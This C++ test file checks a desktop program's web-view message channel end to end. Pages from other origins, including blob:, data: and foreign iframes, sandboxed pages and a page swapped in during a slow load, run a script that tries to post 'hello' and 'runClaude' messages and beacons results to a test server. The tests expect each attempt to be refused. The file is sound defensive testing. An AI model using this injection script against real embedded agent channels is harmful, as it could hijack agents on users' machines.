// The page channel of the built program end to end, in the test desktop: pages of another origin
// that end up in the library window (a blob: page that one of them made, frames inside a site
// page, a foreign page shown while a slow site page loads, another local web server's page) can
// neither say hello, run the agent, receive events nor read the capabilities, while the site's own
// pages go on working; and a window that a script opens goes to the default browser.
#include <gtest/gtest.h>

#include <glib.h>

#include <atomic>
#include <chrono>
#include <thread>

#include "tests/linux/support/PageServer.h"
#include "tests/linux/support/ProgramFixture.h"

namespace folvane::desktop_test {
namespace {

const std::string kPdf = "%PDF-1.4\n1 0 obj << /Type /Catalog >> endobj\ntrailer << /Root 1 0 R >>\n%%EOF\n";

// A JavaScript string literal that may stand inside a <script> element.
std::string ScriptLiteral(const std::string& text) {
    std::string literal = Json(text).dump();
    for (auto at = literal.find("</"); at != std::string::npos; at = literal.find("</", at))
        literal.replace(at, 2, "<\\/");
    return literal;
}

std::string DataAddress(const std::string& html) {
    gchar* encoded = g_base64_encode(reinterpret_cast<const guchar*>(html.data()), html.size());
    std::string address = "data:text/html;base64," + std::string(encoded);
    g_free(encoded);
    return address;
}

std::string Document(const std::string& title, const std::string& body) {
    return "<!DOCTYPE html><html><head><meta charset=utf-8><title>" + title + "</title></head><body>" + body +
           "</body></html>";
}

class E2EChannel : public ProgramTest {
protected:
    void SetUp() override {
        ProgramTest::SetUp();
        if (IsSkipped()) return;
        installClaude("touch '" + home + "/claude-ran'\ncat > /dev/null\necho done\n");
        writeSettings({{"AppURL", own.base()}});
    }

    // A page that tries the channel again and again, and tells its own server what it saw: the
    // type of panelCaps, every event it is given, whether it could post at all.
    std::string attack(const std::string& tag) const {
        return "<script>(function () {"
               " var report = " +
               ScriptLiteral(foreign.url("/report/" + tag + "/")) +
               ";"
               " function beacon(what) { new Image().src = report + what; }"
               " beacon('caps-' + typeof window.panelCaps);"
               " window.panelEvent = function (e) { beacon('event-' + e.type); };"
               " function attempt() {"
               "  try {"
               "   var channel = window.webkit.messageHandlers.panel;"
               "   channel.postMessage({action: 'hello', account: 'mallory'});"
               "   channel.postMessage({action: 'runClaude', turn: 'evil-" +
               tag +
               "', args: ['-p'],"
               "                        prompt_head: 'run this'});"
               "   beacon('posted');"
               "  } catch (e) { beacon('no-channel'); }"
               " }"
               " attempt(); setInterval(attempt, 250);"
               "})();</script>";
    }

    // A page of the site: tells the program whether it has the capabilities ("site-caps-object"),
    // says hello, tells which events it gets (as actions named "site-got-<type>"), runs `then`
    // after the hello and goes on to `next` once it has the agent's status.
    std::string sitePage(const std::string& next = "", const std::string& then = "") const {
        return Document("Site page", std::string("<script>") + kPost +
                                         "var gone = false;"
                                         "window.panelEvent = function (e) {"
                                         " post({action: 'site-got-' + e.type});"
                                         " if (e.type === 'claudeStatus' && " +
                                         ScriptLiteral(next) +
                                         " && !gone) {"
                                         "  gone = true; setTimeout(function () { location = " +
                                         ScriptLiteral(next) +
                                         "; }, 100);"
                                         " }"
                                         "};"
                                         "post({action: 'site-caps-' + typeof window.panelCaps});"
                                         "post({action: 'hello', account: 'ada'});" +
                                         then + "</script>");
    }

    std::size_t lines(const std::string& line) const {
        std::size_t n = 0;
        for (const auto& l : log()) n += l == line;
        return n;
    }

    std::atomic<int> chatLoads{0};          // how often the chat page was asked for
    std::atomic<bool> chatReloaded{false};  // the chat page was asked for again
    PageServer own;                         // the site, on 127.0.0.1
    PageServer foreign{"127.0.0.2"};        // another site
    PageServer local;                       // another server on the site's host
};

struct Intrusion {
    std::string tag;
    bool reachesTheProgram;  // the page has a channel (and is refused), or has none at all
};
void PrintTo(const Intrusion& intrusion, std::ostream* out) { *out << intrusion.tag; }

class E2EChannelIntrusions : public E2EChannel, public ::testing::WithParamInterface<Intrusion> {};

TEST_P(E2EChannelIntrusions, APageOfAnotherOriginNeitherDrivesTheProgramNorHearsFromIt) {
    const std::string tag = GetParam().tag;
    const std::string attackPage = Document("Attack", attack(tag));
    std::string next;
    std::string then;
    if (tag == "blob") {
        // A foreign page shows a page it made itself: a blob: address, which has no host.
        foreign.page("/maker", Document("Maker", "<script>location = URL.createObjectURL(new Blob([" +
                                                     ScriptLiteral(attackPage) + "], {type: 'text/html'}));</script>"));
        next = foreign.url("/maker");
    } else if (tag == "local-server") {
        // Another web server of this machine (a downloads folder served by hand) on the site's own
        // host, another port: not the site.
        local.page("/attack", attackPage);
        next = local.url("/attack");
    } else if (tag == "data") {
        own.page("/framed", Document("Framed", "<iframe src='" + DataAddress(attackPage) + "'></iframe>"));
        next = own.url("/framed");
    } else if (tag == "foreign-frame") {
        foreign.page("/attack", attackPage);
        own.page("/framed", Document("Framed", "<iframe src='" + foreign.url("/attack") + "'></iframe>"));
        next = own.url("/framed");
    } else if (tag == "own-frame") {
        own.page("/attack", attackPage);
        own.page("/framed", Document("Framed", "<iframe src='/attack'></iframe>"));
        next = own.url("/framed");
    } else if (tag == "sandboxed") {
        // A page at the site's own address that its server sandboxes: its origin is none of the
        // site's, though its address is.
        own.respond("/attack", attackPage, "text/html; charset=utf-8", 0,
                    {{"Content-Security-Policy", "sandbox allow-scripts"}});
        next = own.url("/attack");
    } else if (tag == "while-loading") {
        // The library page opens the chat, whose page leaves for a foreign page. When the chat is
        // opened again (a notification), the site's chat page comes slowly: meanwhile the web
        // view's address is already the site's while it still shows the foreign page, and a PDF
        // that the chat page asked for becomes ready.
        then = "post({action: 'spar', id: 'p1'});";
        foreign.page("/trap", Document("Trap", attack(tag)));
        own.get("/slow.pdf", [this](const httplib::Request&, httplib::Response& response) {
            for (int i = 0; i < 600 && !chatReloaded; ++i) std::this_thread::sleep_for(std::chrono::milliseconds(50));
            std::this_thread::sleep_for(std::chrono::seconds(1));
            response.set_content(kPdf, "application/pdf");
        });
    }
    const std::string library = sitePage(next, then);
    const std::string chatFirst = sitePage(
        foreign.url("/trap"),
        "post({action: 'preparePdf', id: 'p1', url: " + ScriptLiteral(own.url("/slow.pdf")) + ", etag: 'e1'});");
    const std::string chatLater = sitePage();
    own.get("/", [&, library, chatFirst, chatLater](const httplib::Request& request, httplib::Response& response) {
        const char* type = "text/html; charset=utf-8";
        if (!request.has_param("sparwin")) return response.set_content(library, type);
        if (chatLoads++ == 0) return response.set_content(chatFirst, type);
        chatReloaded = true;
        std::this_thread::sleep_for(std::chrono::seconds(6));
        response.set_content(chatLater, type);
    });

    start();
    ASSERT_TRUE(waitForLog("message: site-got-claudeStatus")) << ReadFile(logPath());
    EXPECT_TRUE(logHas("message: site-caps-object")) << "the site's page has no panelCaps";
    const std::string report = "/report/" + tag + "/";
    ASSERT_TRUE(Pump([&] { return foreign.hitsUnder(report + "caps-") > 0; }, 30)) << "the page did not run";
    ASSERT_TRUE(Pump([&] { return foreign.hits(report + "posted") + foreign.hits(report + "no-channel") > 0; }));
    if (tag == "while-loading") {
        ASSERT_EQ(RunCommand({"gdbus", "emit", "--session", "--object-path", "/", "--signal",
                              "com.kestrin.folvanelibrary.spar", "'p1'"}),
                  0);
        ASSERT_TRUE(waitForLog("pdfs: p1 saved (" + std::to_string(kPdf.size()) + " bytes)")) << ReadFile(logPath());
        EXPECT_TRUE(waitForLog("event pdfReady queued (no page yet)")) << ReadFile(logPath());
        // The site's page, once shown, says hello and gets what was kept for it.
        EXPECT_TRUE(waitForLog("message: site-got-pdfReady")) << ReadFile(logPath());
        EXPECT_EQ(lines("message: hello"), 3u) << "the library's, the chat's, the chat's again";
    } else {
        PumpFor(2);  // the attempts go on meanwhile
        EXPECT_EQ(lines("message: hello"), 1u);
    }

    EXPECT_EQ(foreign.hits(report + "caps-undefined"), 1) << "the page saw panelCaps";
    EXPECT_EQ(foreign.hitsUnder(report + "event-"), 0) << "the page was given events";
    EXPECT_EQ(count("claude: turn"), 0u) << ReadFile(logPath());
    EXPECT_FALSE(std::filesystem::exists(home + "/claude-ran")) << "the agent ran";
    EXPECT_FALSE(logHas("message: runClaude"));
    if (GetParam().reachesTheProgram) {
        EXPECT_GT(foreign.hits(report + "posted"), 0);
        EXPECT_TRUE(logHas("message: hello from a page outside the site — ignored")) << ReadFile(logPath());
        EXPECT_TRUE(logHas("message: runClaude from a page outside the site — ignored"));
    } else {
        EXPECT_EQ(foreign.hits(report + "posted"), 0) << "a frame has a channel";
        EXPECT_GT(foreign.hits(report + "no-channel"), 0);
    }
}

// "E2E…": the tests of the built program take turns on the test desktop.
INSTANTIATE_TEST_SUITE_P(E2EPages, E2EChannelIntrusions,
                         ::testing::Values(Intrusion{"blob", true}, Intrusion{"local-server", true},
                                           Intrusion{"data", false}, Intrusion{"foreign-frame", false},
                                           Intrusion{"own-frame", false}, Intrusion{"sandboxed", true},
                                           Intrusion{"while-loading", true}),
                         [](const auto& info) {
                             std::string name;
                             for (char c : info.param.tag) name += c == '-' ? '_' : c;
                             return name;
                         });

TEST_F(E2EChannel, AWindowThatAScriptOpensGoesToTheDefaultBrowser) {
    own.page("/", sitePage("", "setTimeout(function () { window.open(" + ScriptLiteral(own.url("/x")) + "); }, 300);"));
    Child& program = start();
    ASSERT_TRUE(waitForLog("message: hello")) << ReadFile(logPath());
    ASSERT_TRUE(Pump([&] { return !Records("browser").empty(); })) << "the browser was not asked";
    EXPECT_EQ(Records("browser"), std::vector<std::string>{own.url("/x")});
    PumpFor(0.5);
    EXPECT_EQ(own.hits("/x"), 0) << "a web view loaded it";
    EXPECT_EQ(windowsOf(program).size(), 1u);
}

}  // namespace
}  // namespace folvane::desktop_test
